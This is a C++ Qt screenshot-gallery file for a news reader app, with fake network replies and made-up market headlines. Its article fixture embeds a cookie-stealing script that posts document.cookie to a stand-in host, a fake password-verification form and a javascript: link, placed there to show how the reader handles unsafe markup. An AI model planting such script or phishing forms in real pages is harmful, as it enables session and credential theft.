// SPDX-License-Identifier: Apache-2.0
#include "gallery.h"

#include "app/main_window.h"
#include "frame/app_frame.h"
#include "host/host_config.h"
#include "service/json_text.h"
#include "support/fake_facilities.h"
#include "support/qt_wait.h"
#include "views/news/article_body.h"

#include <QLinearGradient>
#include <QPainter>
#include <QPainterPath>

#include <cmath>
#include <QScrollArea>

namespace veltroa::screenshots {

namespace {

using service::Json;

// Milliseconds for the fake clock; item times use kNow / 1000. Because it is fixed, the ages shown
// in the pictures do not change from run to run.
constexpr qint64 kNow = 1'765'900'000'000;

// Makes items numbered from offset to offset + count - 1. Titles repeat after ten, and the age
// grows with the square of the number: item 0 is 5 minutes old, item 1 is 20 minutes, item 2 is 65
// minutes and item 19 a little over 90 hours.
Json headlines(int count, const char *prefix, int offset = 0)
{
    static const char *const titles[] = {
        "Stocks close higher as investors weigh the Fed's next move and a busy week of data",
        "Treasury yields climb after a hotter-than-expected inflation print",
        "Oil steadies as traders look past OPEC+ output plans",
        "Chipmakers lead the Nasdaq higher; NVIDIA gains for a third day",
        "Bitcoin tops $100,000 again as crypto funds see record inflows",
        "Dollar firms against the yen ahead of the Bank of Japan decision",
        "Retail sales beat estimates, easing worries about the holiday season and consumer demand into next year",
        "Gold slips as a stronger dollar weighs on bullion",
        "Small caps lag as rate-cut bets are pared back",
        "What to watch in markets this week",
    };
    static const char *const publishers[] = {"Reuters", "Bloomberg", "Barron's", "MarketWatch", "CNBC"};
    Json list = Json::array();
    for (int i = 0; i < count; ++i) {
        const int n = i + offset;
        Json item = {{"uuid", std::string(prefix) + std::to_string(n)},
                     {"title", titles[n % 10]},
                     {"providerPublishTime", kNow / 1000 - 300 - n * n * 900}};
        // Of the numbers 0 to 19, items 5, 11 and 17 have no publisher member at all.
        if (n % 6 != 5)
            item["publisher"] = publishers[n % 5];
        list.push_back(item);
    }
    return list;
}

// Lets the navigation column's 150 ms fades finish before a picture is taken.
void settle()
{
    test::waitUntil([] { return false; }, 250);
}

// Answers every request that matches part and is pending at the moment of the call. With no match
// it does nothing and reports nothing, so a forgotten event drain shows up as a page still waiting
// in the picture.
void reply(test::FakeFacilities &fakes, const QString &part, const Json &body, int status = 200)
{
    for (int index : fakes.http.pendingMatching(part))
        fakes.http.respond(index, status, QByteArray::fromStdString(service::compactJson(body)));
}

// A price line, standing in for a picture from the web.
QImage chart(QSize size)
{
    QImage image(size, QImage::Format_RGB32);
    image.fill(QColor(0x15, 0x17, 0x1c));
    QPainter painter(&image);
    painter.setRenderHint(QPainter::Antialiasing);
    QPainterPath path;
    for (int x = 0; x <= size.width(); x += 8) {
        // Keeps the line inside the image: the wave takes at most 0.3 of the height either way and
        // the slope lifts the right end by 0.15, so y stays between 0.10 and 0.85 of the height.
        // At 1200 x 420 it starts at y = 231.
        const double y =
            size.height() * (0.55 - 0.3 * std::sin(x / 60.0) * std::cos(x / 23.0) - 0.15 * x / size.width());
        x == 0 ? path.moveTo(x, y) : path.lineTo(x, y);
    }
    painter.setPen(QPen(QColor(0x22, 0xc5, 0x5e), 2));
    painter.drawPath(path);
    return image;
}

// Mixes ordinary article elements with a script, a password form, a javascript: link and a data:
// picture, so that one article shows how the reader treats each. The raw string needs its html
// delimiter: the link to the table contains a closing parenthesis followed by a quote, which would
// end a plain raw literal there.
const char *const kElementsHtml = R"html(
<p>Stocks ended a choppy session higher on Thursday as investors weighed fresh inflation figures against
signs that the economy is cooling. <strong>The S&amp;P 500 rose 0.6%</strong>, the <em>Nasdaq Composite</em>
added 0.9% and the Dow gained 120 points. Read the <a href="https://www.example.com/report">full report</a>
or write to <a href="mailto:desk@example.com">the desk</a>.</p>
<script>document.location='https://collect.example.test/?c='+document.cookie</script>
<h2>What moved the market</h2>
<p>Three themes dominated trading desks, each of them visible in the <code>regularMarketPrice</code> feed:</p>
<ul><li>Guidance for the coming quarter came in ahead of consensus.</li>
<li>Margins held up despite higher input costs; <s>fears</s> worries about freight eased.</li>
<li>Buybacks continued at the announced pace.</li></ul>
<blockquote><p>&ldquo;We see room for further upside, but the easy gains are behind us,&rdquo; one strategist
wrote in a note to clients.</p></blockquote>
<figure><img src="https://images.example.com/chart.png" alt="Intraday price line of the S&amp;P 500">
<figcaption>Intraday moves of the S&amp;P 500. Chart: simulated data.</figcaption></figure>
<h3>The numbers</h3>
<ol><li>Revenue grew at a high single-digit rate.</li><li>Operating margin widened by half a point.</li>
<li>Free cash flow covered the dividend twice over (H<sub>2</sub>O, x<sup>2</sup>, <small>small print</small>,
<mark>marked</mark>, <u>underlined</u>).</li></ol>
<pre>Quarter   Revenue   Margin   EPS     Guidance for the next quarter and the full year
Q1        +6.1%     24.0%    1.52    raised
Q2        +7.4%     24.6%    1.61    held</pre>
<form action="https://phish.example.test/"><input type="password"><button>Verify your account</button></form>
<p>For the data set, <a href="javascript:alert(document.cookie)">open the interactive table</a>.
Charts that fail to load show their description:</p>
<img src="data:image/png;base64,iVBORw0KGgo=" alt="Sector heat map (not loaded)">
<hr>
<p>This article was generated for the screenshots and is not investment advice.</p>
)html";

// Builds the answer for one article. With ok set the body carries contentHtml; otherwise it
// carries reason, which the caller must then pass, because a Json string cannot be made from a
// null pointer.
Json article(const char *uuid, bool ok, const char *reason = nullptr)
{
    Json item = {{"uuid", uuid},
                 {"title", "Stocks end higher as investors look past a hot inflation print; chipmakers lead"},
                 {"publisher", "Reuters"},
                 {"link",
                  "https://www.reuters.com/markets/us/stocks-end-higher-as-investors-look-past-hot-inflation"
                  "-print-2025-12-16/"},
                 {"providerPublishTime", kNow / 1000 - 5400}};
    Json body = {{"ok", ok}};
    if (ok) {
        body["contentHtml"] = kElementsHtml;
        body["length"] = 12345;
    } else {
        body["reason"] = reason;
    }
    return {{"item", item}, {"article", body}};
}

// Member order matters: appFrame is made from fakes and window from appFrame. Destruction runs the
// other way, so the window goes first, while the fakes still exist.
struct NewsScene
{
    test::FakeFacilities fakes;
    frame::AppFrame *appFrame;
    app::MainWindow window;

    explicit NewsScene(QSize size, bool signedIn = false)
        : appFrame(prepare(fakes, signedIn))
        , window(host::buildHostConfig().window, appFrame)
    {
        window.resize(size);
        window.setAttribute(Qt::WA_DontShowOnScreen);
        window.show();
        // The answer to /api/auth/me separates the two kinds of scene: a user record or a failed
        // request. The request must be pending by now, since value(0) on an empty list would give
        // index 0.
        if (signedIn)
            reply(fakes, QStringLiteral("/api/auth/me"), {{"user", {{"email", "ann@example.com"}, {"name", "Ann"}}}});
        else
            fakes.http.fail(fakes.http.pendingMatching(QStringLiteral("/api/auth/me")).value(0),
                            QStringLiteral("none"));
        test::drainEvents();
    }

    // Static because it runs in the initialiser list, before appFrame and window exist. The clock
    // and the stored token have to be in place before AppFrame is built on these facilities.
    static frame::AppFrame *prepare(test::FakeFacilities &fakes, bool signedIn)
    {
        fakes.clock.setNow(kNow);
        fakes.secrets.store(QStringLiteral("tarvane:token"),
                            {QStringLiteral("t"), QStringLiteral("https://veltroa.app")});
        Q_UNUSED(signedIn);
        return new frame::AppFrame(fakes.facilities);
    }

    void answerPictures()
    {
        test::drainEvents();
        // Goes by index and asks for the size on every round, so pictures requested while another
        // is being delivered are answered too. The answered flag keeps a repeated call from
        // finishing a request twice.
        for (int i = 0; i < fakes.images.requests.size(); ++i) {
            if (!fakes.images.requests[i].answered)
                fakes.images.finish(i, chart({1200, 420}));
        }
        test::drainEvents();
    }

    // The content view at its full height.
    void saveWhole(Gallery &gallery, const QString &name)
    {
        QWidget *view = appFrame->currentView();
        // takeWidget ends the scroll area's ownership, hence the delete at the end. The window has
        // lost its content after this, so pictures of the window must be saved before calling
        // saveWhole.
        auto *scroll = appFrame->findChild<QScrollArea *>(QStringLiteral("content"));
        scroll->takeWidget();
        view->setParent(nullptr);
        const int width = scroll->viewport()->width();
        // Uses the viewport's width, so text wraps as it did in the window. heightForWidth gives
        // -1 when the height does not depend on the width; sizeHint then decides.
        view->resize(width, view->heightForWidth(width) > 0 ? view->heightForWidth(width) : view->sizeHint().height());
        test::drainEvents();
        if (auto *body = view->findChild<views::ArticleBody *>())
            body->finishLayout();
        // Finishing the body can change the height it needs, so the view is measured again to keep
        // its end in the picture.
        view->resize(width, view->heightForWidth(width) > 0 ? view->heightForWidth(width) : view->sizeHint().height());
        gallery.save(name, view);
        delete view;
    }
};

// Signed in, with three watched symbols that get two, one and no headlines. The AAPL and NVDA
// items start at number 3, so they repeat the titles of story-3 and story-4 under other uuids. The
// twenty market stories use each of the ten titles twice.
void feed(Gallery &gallery)
{
    NewsScene scene({1280, 800}, true);
    scene.appFrame->goTo(frame::Route::News);
    test::drainEvents();
    reply(scene.fakes, QStringLiteral("/api/watchlist/items"),
          {{"items", Json::array({{{"symbol", "AAPL"}}, {{"symbol", "NVDA"}}, {{"symbol", "XOM"}}})}});
    reply(scene.fakes, QStringLiteral("q=AAPL"), {{"items", headlines(2, "aapl-", 3)}});
    reply(scene.fakes, QStringLiteral("q=NVDA"), {{"items", headlines(1, "nvda-", 3)}});
    reply(scene.fakes, QStringLiteral("q=XOM"), {{"items", Json::array()}});
    reply(scene.fakes, QStringLiteral("q=stock%20market"), {{"items", headlines(20, "story-")}});
    settle();
    gallery.save(QStringLiteral("news-feed-1280x800"), &scene.window);
    scene.saveWhole(gallery, QStringLiteral("news-feed-whole-1280"));
}

void emptyFeed(Gallery &gallery)
{
    NewsScene scene({960, 600});
    scene.appFrame->goTo(frame::Route::News);
    test::drainEvents();
    reply(scene.fakes, QStringLiteral("q=stock%20market"), {{"items", Json::array()}});
    settle();
    gallery.save(QStringLiteral("news-feed-empty-960x600"), &scene.window);
}

// Opens story-1 and gives it the passed answer; a null answer becomes a 404. With whole set, a
// second picture, named with the suffix -whole, shows the view at its full height.
void reader(Gallery &gallery, const QString &name, const Json &answer, QSize size, bool whole)
{
    NewsScene scene(size);
    scene.appFrame->openArticle(QStringLiteral("story-1"));
    test::drainEvents();
    if (answer.is_null())
        reply(scene.fakes, QStringLiteral("/api/news/article/"), {{"error", "no such article"}}, 404);
    else
        reply(scene.fakes, QStringLiteral("/api/news/article/"), answer);
    reply(scene.fakes, QStringLiteral("q=stock%20market"), {{"items", headlines(8, "story-")}});
    // A long body asks for its pictures once a worker has read it.
    settle();
    scene.answerPictures();
    settle();
    gallery.save(name, &scene.window);
    if (whole)
        scene.saveWhole(gallery, name + u"-whole");
}

// Leaves the article request unanswered, so the picture catches the reader while it waits.
void loading(Gallery &gallery)
{
    NewsScene scene({1280, 800});
    scene.appFrame->openArticle(QStringLiteral("story-1"));
    settle();
    gallery.save(QStringLiteral("news-article-loading"), &scene.window);
}

const Registration news("news", [](Gallery &gallery) {
    feed(gallery);
    emptyFeed(gallery);
    reader(gallery, QStringLiteral("news-article-elements-1280x800"), article("story-1", true), {1280, 800}, true);
    reader(gallery, QStringLiteral("news-article-elements-960x600"), article("story-1", true), {960, 600}, false);
    reader(gallery, QStringLiteral("news-article-notice-fetch"), article("story-1", false, "fetch"), {1280, 800},
           false);
    reader(gallery, QStringLiteral("news-article-notice-extract"), article("story-1", false, "no-readable-content"),
           {1280, 800}, false);
    reader(gallery, QStringLiteral("news-article-not-found"), Json(), {1280, 800}, false);
    // Long enough for its first screens to be shown before the whole is read.
    Json longArticle = article("story-1", true);
    std::string html;
    // Adds whole copies, so the text ends with complete markup and passes 600'000 bytes by less
    // than one copy.
    while (html.size() < 600'000)
        html += kElementsHtml;
    longArticle["article"]["contentHtml"] = html;
    reader(gallery, QStringLiteral("news-article-long-1280x800"), longArticle, {1280, 800}, false);
    loading(gallery);
});

} // namespace

} // namespace veltroa::screenshots
